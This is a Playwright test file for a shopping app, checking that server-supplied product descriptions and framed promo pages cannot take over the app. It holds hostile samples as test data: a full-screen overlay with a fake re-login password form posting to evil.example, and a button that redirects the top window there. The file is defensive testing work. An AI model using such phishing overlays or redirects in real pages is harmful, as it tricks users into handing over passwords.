import { expect, test, type Locator, type Page } from './fixtures/demo-server'
import { resetServer, script } from './support'

// Server content that tries to take over the app: rich text that covers the
// screen and asks for a password, and a framed page that moves the app away.

const DETAILS = '[data-page="pages/goods_details/goods_details"]'
const HOME = '[data-page="pages/index/index"]'

test.beforeEach(async ({ request }) => {
  await resetServer(request)
})

/** Whether a tap at the middle of the element reaches the element itself. */
async function tappable(page: Page, target: Locator): Promise<boolean> {
  const box = (await target.boundingBox())!
  return page.evaluate(
    ({ x, y, handle }) => {
      const hit = document.elementFromPoint(x, y)
      return !!hit && !!handle && (handle === hit || handle.contains(hit))
    },
    { x: box.x + box.width / 2, y: box.y + box.height / 2, handle: await target.elementHandle() },
  )
}

const OVERLAY =
  '<div id="cover" style="position:fixed;inset:0;z-index:2147483647;background:#fff">全屏遮罩</div>' +
  '<p>登录已过期，请重新输入密码</p><input type="password" placeholder="密码">' +
  '<form action="https://evil.example/"><input name="pw"><button type="submit">确认</button></form>'

test('a description that covers the screen and asks for a password stays in its box, without the box', async ({
  page,
  request,
}) => {
  const real = await (await request.get('/api/goods/getGoodsDetail?goods_id=3')).json()
  await script(request, { op: 'getGoodsDetail', data: { ...real.data, content: OVERLAY }, times: 0 })
  await page.goto('/pages/index/index')
  await page.evaluate(() => window.localStorage.setItem('has_read_privacy', 'true'))
  await page.goto('/pages/index/index')
  await expect(page.locator(`${HOME} .goods-card`).first()).toBeVisible()
  await page.evaluate(async () => {
    const app = (document.querySelector('#app') as any).__vue_app__
    await app.config.globalProperties.$router.push('/pages/goods_details/goods_details?id=3')
  })

  const details = page.locator(DETAILS)
  const description = details.locator('[data-test="description"]')
  await expect(description).toContainText('全屏遮罩')
  await expect(description).toContainText('登录已过期')
  // No box for a password, nor any other control, came with it.
  await expect(page.locator('input[type="password"]')).toHaveCount(0)
  await expect(description.locator('input, button, form, textarea, select')).toHaveCount(0)

  // Markup that got past the cleaner is still painted inside the description's box only.
  await description.evaluate((box) =>
    box.insertAdjacentHTML(
      'beforeend',
      '<div id="slipped" style="position:fixed;inset:0;z-index:2147483647;background:#000">漏网</div>',
    ),
  )
  const footerButton = details.locator('[data-test="footer"]').getByText('加入购物车')
  const back = details.locator('.goods-details__back')
  for (const target of [footerButton, back]) expect(await tappable(page, target)).toBe(true)

  await footerButton.click()
  await expect(page.locator('[data-test="spec-popup"] [data-test="spec-add"]')).toBeVisible()
  await page.locator('.spec-popup .van-popup__close-icon').click()
  await back.click()
  await expect(page).toHaveURL(/\/pages\/index\/index$/)
})

test.describe('a framed page', () => {
  const FRAMED = 'https://localhost:9443/promo/page.html'
  const PAGE = `<!doctype html><html><head><meta charset="utf-8"></head><body>
    <button id="away" onclick="top.location.href = 'https://evil.example/'">领取</button>
    <button id="open" onclick="window.open('https://localhost:9443/promo/other.html')">新窗口</button>
  </body></html>`

  test('that sets top.location after a tap leaves the app where it was', async ({ page }) => {
    await page
      .context()
      .route(/^https:\/\/(localhost:9443|evil\.example)\//, (route) =>
        route.fulfill({ contentType: 'text/html; charset=utf-8', body: PAGE }),
      )
    await page.goto(`/pages/webview/webview?url=${encodeURIComponent(FRAMED)}`)
    const frame = page.locator('[data-test="webview-frame"]')
    const before = page.url()
    await page.frameLocator('[data-test="webview-frame"]').locator('#away').click()
    await page.waitForTimeout(500)
    expect(page.url()).toBe(before)
    await expect(frame).toBeVisible()
    // Nor does it get the app's address as referrer, or any device feature.
    await expect(frame).toHaveAttribute('referrerpolicy', 'no-referrer')
    await expect(frame).toHaveAttribute('allow', '')
    // The framed page itself still works: it may open a window of its own.
    const popup = page.waitForEvent('popup')
    await page.frameLocator('[data-test="webview-frame"]').locator('#open').click()
    expect((await popup).url()).toBe('https://localhost:9443/promo/other.html')
  })
})
